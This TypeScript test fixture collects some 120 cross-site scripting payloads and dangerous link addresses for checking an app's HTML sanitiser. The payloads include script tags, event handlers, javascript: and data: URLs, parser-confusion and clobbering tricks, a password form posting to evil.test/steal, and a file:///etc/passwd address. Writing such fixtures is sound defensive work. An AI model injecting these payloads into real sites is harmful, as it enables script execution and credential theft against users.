/**
 * Hostile content, in one place: known ways of running script through HTML, and addresses
 * that would run script or leave the web if a link took them. Each one, if it ran, would set
 * `window.__xss` (or the top window's) or open a dialog, so a test can tell that nothing ran.
 * The sanitiser and the safe-address rule are checked against all of them in the unit tests;
 * the stand-in's "hostile" scenario puts them into every field the app shows as HTML, as text
 * or as a link, for the journey that visits the screens.
 */
export interface XssVector {
  name: string;
  html: string;
}

const hit = 'window.__xss=1';
const topHit = 'top.__xss=1';

export const xssVectors: readonly XssVector[] = [
  // Script elements
  { name: 'script element', html: `<script>${hit}</script>` },
  { name: 'script with source', html: '<script src="https://evil.test/x.js"></script>' },
  { name: 'script split by a nested tag', html: `<scr<script>ipt>${hit}</scr</script>ipt>` },
  { name: 'script in upper case', html: `<SCRIPT>${hit}</SCRIPT>` },
  { name: 'double opening bracket', html: `<<script>${hit};//<</script>` },
  { name: 'script after a broken attribute', html: `<img """><script>${hit}</script>">` },
  { name: 'script in svg', html: `<svg><script>${hit}</script></svg>` },
  // Event handlers
  { name: 'img onerror', html: `<img src="x" onerror="${hit}">` },
  { name: 'img onerror without quotes', html: `<img src=x onerror=${hit}>` },
  { name: 'img onerror with a slash separator', html: `<img/src="x"/onerror="${hit}">` },
  { name: 'image element onerror', html: `<image src="x" onerror="${hit}">` },
  { name: 'body onload', html: `<body onload="${hit}">` },
  { name: 'svg onload', html: `<svg onload="${hit}"></svg>` },
  {
    name: 'svg animate onbegin',
    html: `<svg><animate onbegin="${hit}" attributeName="x" dur="1s"></animate></svg>`,
  },
  { name: 'details ontoggle', html: `<details open ontoggle="${hit}"><summary>x</summary></details>` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${hit}">` },
  { name: 'select autofocus onfocus', html: `<select autofocus onfocus="${hit}"></select>` },
  { name: 'textarea autofocus onfocus', html: `<textarea autofocus onfocus="${hit}"></textarea>` },
  { name: 'div onmouseover', html: `<div onmouseover="${hit}">hover</div>` },
  { name: 'custom element onpointerover', html: `<xss onpointerover="${hit}">x</xss>` },
  { name: 'video source onerror', html: `<video><source onerror="${hit}"></video>` },
  { name: 'audio onerror', html: `<audio src="x" onerror="${hit}"></audio>` },
  { name: 'marquee onstart', html: `<marquee onstart="${hit}">x</marquee>` },
  { name: 'style onload', html: `<style onload="${hit}"></style>` },
  { name: 'link onload', html: `<link rel="stylesheet" href="x" onload="${hit}">` },
  { name: 'handler with entity-encoded name boundary', html: `<img src=x onerror&#x3d;"${hit}">` },
  { name: 'anchor onclick', html: `<a href="https://ok.test" onclick="${hit}">click</a>` },
  { name: 'span with a handler in mixed case', html: `<span OnMouseEnter="${hit}">x</span>` },
  // javascript: and data: addresses
  { name: 'javascript link', html: `<a href="javascript:${hit}">link</a>` },
  { name: 'javascript link in mixed case', html: `<a href="JaVaScRiPt:${hit}">link</a>` },
  { name: 'javascript link with a leading blank', html: `<a href=" javascript:${hit}">link</a>` },
  { name: 'javascript link with a tab inside', html: `<a href="jav&#x09;ascript:${hit}">link</a>` },
  {
    name: 'javascript link as entities',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:${hit}">link</a>`,
  },
  { name: 'javascript link with an encoded colon', html: `<a href="javascript&colon;${hit}">link</a>` },
  { name: 'javascript link after a control character', html: `<a href="\u0001javascript:${hit}">link</a>` },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">link</a>' },
  { name: 'data html link', html: `<a href="data:text/html,<script>${topHit}</script>">link</a>` },
  {
    name: 'data html link in base64',
    html: '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX194c3M9MTwvc2NyaXB0Pg==">link</a>',
  },
  { name: 'img javascript source', html: `<img src="javascript:${hit}">` },
  { name: 'img data svg source', html: `<img src="data:image/svg+xml,<svg onload='${topHit}'/>">` },
  { name: 'img javascript srcset', html: `<img src="https://cdn.test/a.png" srcset="javascript:${hit} 1x">` },
  { name: 'form action', html: `<form action="javascript:${hit}"><input type="submit"></form>` },
  { name: 'button formaction', html: `<form><button formaction="javascript:${hit}">go</button></form>` },
  { name: 'input formaction', html: `<input type="image" src="x" formaction="javascript:${hit}">` },
  { name: 'table background', html: `<table background="javascript:${hit}"><tr><td>x</td></tr></table>` },
  { name: 'base href', html: `<base href="javascript:${hit}//">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${hit}">` },
  // Frames and plug-ins
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>${topHit}</script>"></iframe>` },
  { name: 'iframe javascript source', html: `<iframe src="javascript:${topHit}"></iframe>` },
  { name: 'iframe data source', html: `<iframe src="data:text/html,<script>${topHit}</script>"></iframe>` },
  { name: 'frameset onload', html: `<frameset onload="${hit}"><frame src="x"></frameset>` },
  { name: 'object data', html: `<object data="javascript:${hit}"></object>` },
  {
    name: 'object with html data',
    html: `<object type="text/html" data="data:text/html,<script>${topHit}</script>"></object>`,
  },
  { name: 'embed source', html: `<embed src="javascript:${hit}">` },
  // SVG and MathML
  {
    name: 'svg anchor xlink',
    html: `<svg><a xlink:href="javascript:${hit}"><text x="0" y="20">x</text></a></svg>`,
  },
  {
    name: 'svg set href',
    html: `<svg><a><set attributeName="href" to="javascript:${hit}"></set><text y="20">x</text></a></svg>`,
  },
  {
    name: 'svg animate values',
    html: `<svg><a><animate attributeName="href" values="javascript:${hit}"></animate><text y="20">x</text></a></svg>`,
  },
  {
    name: 'svg foreignObject',
    html: `<svg><foreignObject><img src=x onerror="${hit}"></foreignObject></svg>`,
  },
  { name: 'mathml href', html: `<math href="javascript:${hit}"><mi>x</mi></math>` },
  {
    name: 'mathml maction',
    html: `<math><maction actiontype="statusline" xlink:href="javascript:${hit}">x</maction></math>`,
  },
  // Parser confusion (mutation XSS)
  { name: 'noscript title', html: `<noscript><p title="</noscript><img src=x onerror=${hit}>"></noscript>` },
  { name: 'svg style', html: `<svg></p><style><a id="</style><img src=1 onerror=${hit}>">` },
  {
    name: 'math table mglyph style',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${hit}></style></mglyph></table></mtext></math>`,
  },
  { name: 'template content', html: `<template><img src=x onerror="${hit}"></template>` },
  { name: 'textarea breakout', html: `<textarea></textarea><img src=x onerror="${hit}">` },
  { name: 'title breakout', html: `<title><img src=x onerror="${hit}"></title>` },
  { name: 'comment breakout', html: `<!--><img src=x onerror="${hit}">-->` },
  { name: 'cdata in html', html: `<![CDATA[><img src=x onerror="${hit}">]]>` },
  // Styles
  { name: 'style element import', html: '<style>@import "https://evil.test/x.css";</style>' },
  {
    name: 'style attribute with a javascript address',
    html: `<div style="background:url(javascript:${hit})">x</div>`,
  },
  {
    name: 'style attribute overlay',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>',
  },
  // More address tricks
  { name: 'javascript link with a newline inside', html: `<a href="java&#x0A;script:${hit}">link</a>` },
  {
    name: 'javascript link with entities without semicolons',
    html: `<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74:${hit}">link</a>`,
  },
  { name: 'javascript link with a decimal colon', html: `<a href="javascript&#58;${hit}">link</a>` },
  {
    name: 'javascript link behind a fake comment',
    html: `<a href="javascript://https://ok.test/%0a${hit}">link</a>`,
  },
  {
    name: 'javascript link with padded zeros',
    html: `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${hit}">link</a>`,
  },
  { name: 'vbscript link in mixed case', html: '<a href="VbScRiPt:msgbox(1)">link</a>' },
  { name: 'data link in upper case', html: `<a href="DATA:text/html,<script>${topHit}</script>">link</a>` },
  {
    name: 'area javascript link',
    html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${hit}"></map><img usemap="#m" src="https://cdn.test/a.png">`,
  },
  {
    name: 'link with a ping address',
    html: '<a href="https://ok.test" ping="https://evil.test/track">x</a>',
  },
  { name: 'anchor that names a frame to hijack', html: '<a href="https://evil.test" target="_top">x</a>' },
  { name: 'dialog from a handler', html: '<img src="x" onerror="alert(document.domain)">' },
  { name: 'dialog from a javascript link', html: '<a href="javascript:alert(1)">link</a>' },
  // Buttons and forms that would take over the page
  {
    name: 'button outside a form with a formaction',
    html: `<button formaction="javascript:${hit}" form="f">go</button><form id="f"></form>`,
  },
  { name: 'input that belongs to a form elsewhere', html: '<input form="app" name="password" autofocus>' },
  {
    name: 'form posting to another site',
    html: '<form action="https://evil.test/steal" method="post"><input name="password" type="password"><button>Sign in</button></form>',
  },
  {
    name: 'button with a popover target',
    html: '<button popovertarget="x">x</button><div popover id="x">cover</div>',
  },
  { name: 'isindex with an action', html: `<isindex action="javascript:${hit}" type="image">` },
  { name: 'keygen autofocus', html: `<keygen autofocus onfocus="${hit}">` },
  // More frames and embeds
  { name: 'frame element', html: `<frame src="javascript:${hit}">` },
  { name: 'portal element', html: '<portal src="https://evil.test"></portal>' },
  {
    name: 'meta refresh to a data address',
    html: `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${topHit}</script>">`,
  },
  {
    name: 'meta refresh to another site',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.test">',
  },
  { name: 'base that retargets links', html: '<base href="https://evil.test/" target="_top">' },
  // More SVG and MathML
  {
    name: 'svg use of a data document',
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${topHit}'/></svg>#x"></use></svg>`,
  },
  { name: 'svg image onerror', html: `<svg><image href="x" onerror="${hit}"></image></svg>` },
  {
    name: 'svg animate to a javascript address',
    html: `<svg><animate xlink:href="#a" attributeName="href" from="javascript:${hit}" to="1"></animate><a id="a"><text y="20">x</text></a></svg>`,
  },
  { name: 'svg handler in upper case', html: `<SVG ONLOAD="${hit}">` },
  { name: 'mathml anchor', html: `<math><a xlink:href="javascript:${hit}">x</a></math>` },
  { name: 'mathml with html in mtext', html: `<math><mtext><img src=x onerror="${hit}"></mtext></math>` },
  // More parser confusion
  { name: 'xmp breakout', html: `<xmp></xmp><img src=x onerror="${hit}">` },
  { name: 'noembed title', html: `<noembed><img title="</noembed><img src=x onerror=${hit}>"></noembed>` },
  { name: 'style in select', html: `<select><style></select><img src=x onerror=${hit}></style></select>` },
  {
    name: 'form in form',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${hit}>`,
  },
  { name: 'attribute with a backtick', html: `<img src=\`x\` onerror=${hit}>` },
  { name: 'null byte in a tag name', html: `<scr\u0000ipt>${hit}</scr\u0000ipt>` },
  // More styles
  { name: 'style attribute with an expression', html: `<div style="width: expression(${hit})">x</div>` },
  {
    name: 'style attribute with a binding',
    html: '<div style="-moz-binding: url(https://evil.test/x.xml#x)">x</div>',
  },
  {
    name: 'style attribute with an escaped address',
    html: '<div style="background: u\\72l(https://evil.test/a.png)">x</div>',
  },
  {
    name: 'style attribute that hides the page',
    html: '<div style="display:block;position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:2147483647">x</div>',
  },
  {
    name: 'style attribute too wide for the screen',
    html: '<div style="width:5000px;min-width:5000px;margin-left:-200px">wide</div>',
  },
  { name: 'long unbroken text', html: `<p>${'W'.repeat(400)}</p>` },
  {
    name: 'picture wider than the screen',
    html: '<img src="https://cdn.test/a.png" width="5000" height="20">',
  },
  {
    name: 'table wider than the screen',
    html: `<table width="5000"><tr><td>${'x '.repeat(20)}</td></tr></table>`,
  },
  { name: 'pre with a long line', html: `<pre>${'y'.repeat(400)}</pre>` },
  {
    name: 'style element that covers the app',
    html: '<style>ion-app, body { display: none !important }</style>',
  },
  { name: 'link to a style sheet', html: '<link rel="stylesheet" href="https://evil.test/x.css">' },
  // Clobbering
  { name: 'form clobbering', html: '<form id="__xss"><input name="attributes"></form>' },
  { name: 'named image clobbering', html: '<img name="__xss" src="https://cdn.test/a.png">' },
  { name: 'anchor id clobbering', html: '<a id="__xss" href="https://ok.test">x</a>' },
  {
    name: 'image named after a document method',
    html: '<img name="getElementById" src="https://cdn.test/a.png">',
  },
  { name: 'form named after the body', html: '<form name="body"><input name="innerHTML"></form>' },
  {
    name: 'anchors clobbering a nested global',
    html: '<a id="config">x</a><a id="config" name="platformUrl" href="https://evil.test">x</a>',
  },
  { name: 'embed and object names', html: '<embed name="cookie"><object name="defaultView"></object>' },
];

/** Content that must come through: rich text, safe links, pictures and the PDF placeholder. */
export const keptContent = `
<h3 style="text-align: center; color: rgb(11, 122, 126)">Welcome to the summit</h3>
<p>Read the <strong>programme</strong>, mail <a href="mailto:help@tavlyn.test">the help desk</a>,
call <a href="tel:+4930123456">+49 30 123456</a> or visit <a href="https://tavlyn.test/info">our site</a>.</p>
<ul><li>Day one</li><li>Day two</li></ul>
<img src="https://tavlyn.test/media/map.png" alt="Venue map" width="120">
<div data-pdf-viewer="true" src="" class="pdf-placeholder">Programme as PDF</div>
`;

/** An address that a link, a button or a frame must never take. */
export interface DangerousAddress {
  name: string;
  url: string;
}

export const dangerousAddresses: readonly DangerousAddress[] = [
  { name: 'javascript address', url: `javascript:${hit}` },
  { name: 'javascript address in mixed case', url: `JaVaScRiPt:${hit}` },
  { name: 'javascript address with a leading blank', url: ` javascript:${hit}` },
  { name: 'javascript address with a leading tab and newline', url: `\t\njavascript:${hit}` },
  { name: 'javascript address with a tab inside', url: `java\tscript:${hit}` },
  { name: 'javascript address with a newline inside', url: `java\nscript:${hit}` },
  { name: 'javascript address after a control character', url: `\u0001javascript:${hit}` },
  { name: 'javascript address after a null', url: `\u0000javascript:${hit}` },
  { name: 'javascript address that looks like a web address', url: `javascript://https://ok.test/%0a${hit}` },
  { name: 'javascript address with a dialog', url: 'javascript:alert(document.domain)' },
  {
    name: 'javascript address as entities',
    url: `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:${hit}`,
  },
  { name: 'javascript address with an encoded colon', url: `javascript&colon;${hit}` },
  { name: 'javascript address percent-encoded', url: `javascript%3A${hit}` },
  { name: 'vbscript address', url: 'vbscript:msgbox(1)' },
  { name: 'vbscript address in mixed case', url: 'VbScRiPt:msgbox(1)' },
  { name: 'data html address', url: `data:text/html,<script>${topHit}</script>` },
  {
    name: 'data html address in base64',
    url: 'data:text/html;base64,PHNjcmlwdD50b3AuX194c3M9MTwvc2NyaXB0Pg==',
  },
  { name: 'data address in upper case', url: `DATA:text/html,<script>${topHit}</script>` },
  {
    name: 'data svg address',
    url: `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${topHit}"/>`,
  },
  { name: 'file address', url: 'file:///etc/passwd' },
  { name: 'blob address', url: 'blob:https://evil.test/0b7ab7e4-6d5f-4f43-9d2f-4b8e1f0e2d71' },
  { name: 'filesystem address', url: 'filesystem:https://evil.test/temporary/x.html' },
  { name: 'android intent', url: 'intent://evil.test/#Intent;scheme=javascript;end' },
  { name: 'address without a scheme', url: '//evil.test/steal' },
  { name: 'address with markup', url: `"><img src=x onerror="${hit}">` },
];
